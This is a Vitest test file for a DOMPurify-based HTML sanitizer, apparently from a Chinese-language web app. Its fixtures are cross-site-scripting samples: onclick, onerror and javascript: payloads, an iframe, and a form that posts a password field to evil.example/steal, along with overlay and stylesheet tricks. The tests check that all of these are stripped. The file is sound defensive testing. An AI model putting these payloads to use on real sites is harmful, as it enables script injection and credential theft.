// @vitest-environment jsdom
// DOMPurify sanitises only under jsdom, not under happy-dom.
import { describe, expect, it } from 'vitest'
import { sanitizeHtml } from './sanitize'

describe('sanitizeHtml', () => {
  // Each row gives a name, the input and the exact text expected back. A forbidden tag goes but
  // the text inside it stays: the form row keeps 说明, 甲 and 登录 from its textarea, option and
  // button, joined as 说明甲登录. Script and style elements lose their content as well.
  it.each([
    ['handlers and scripts', '<p onclick="steal()">答</p><script>steal()</script>', '<p>答</p>'],
    ['script addresses', '<a href="javascript:steal()">链接</a>', '<a>链接</a>'],
    ['an error handler', '<img src="x" onerror="steal()">', '<img src="x">'],
    ['frames', '<iframe src="https://evil.example"></iframe><b>粗</b>', '<b>粗</b>'],
    [
      'a form with a password field posting elsewhere',
      '<form action="https://evil.example/steal" method="post"><input type="password" name="pw"><textarea>说明</textarea><select><option>甲</option></select><button>登录</button></form>',
      '说明甲登录',
    ],
    [
      'a style sheet that hides the app',
      '<style>#app { display: none }</style><link rel="stylesheet" href="https://evil.example/a.css"><p>答</p>',
      '<p>答</p>',
    ],
    ['a style that lays content over the app', '<div style="position: fixed; inset: 0; z-index: 9999">盖住</div>', '<div>盖住</div>'],
    ['an app class that lays content over the app', '<div class="van-overlay">盖住</div>', '<div>盖住</div>'],
  ])('removes %s', (_, html, safe) => {
    expect(sanitizeHtml(html)).toBe(safe)
  })

  // Guards against a profile that strips too much: href and src have to survive, and the result
  // must equal the input character for character.
  it('keeps ordinary rich text', () => {
    const html =
      '<h3>操作指南</h3><p>第一步<b>打开</b></p><ul><li><a href="https://example.com/a">看这里</a></li></ul><img src="https://example.com/a.png">'
    expect(sanitizeHtml(html)).toBe(html)
  })

  // These values return before DOMPurify is reached; the object shows that an html property inside
  // it is not looked up.
  it.each([[undefined], [null], [42], [''], [{ html: '<p>x</p>' }]])('gives the empty text for %s', (value) => {
    expect(sanitizeHtml(value)).toBe('')
  })
})
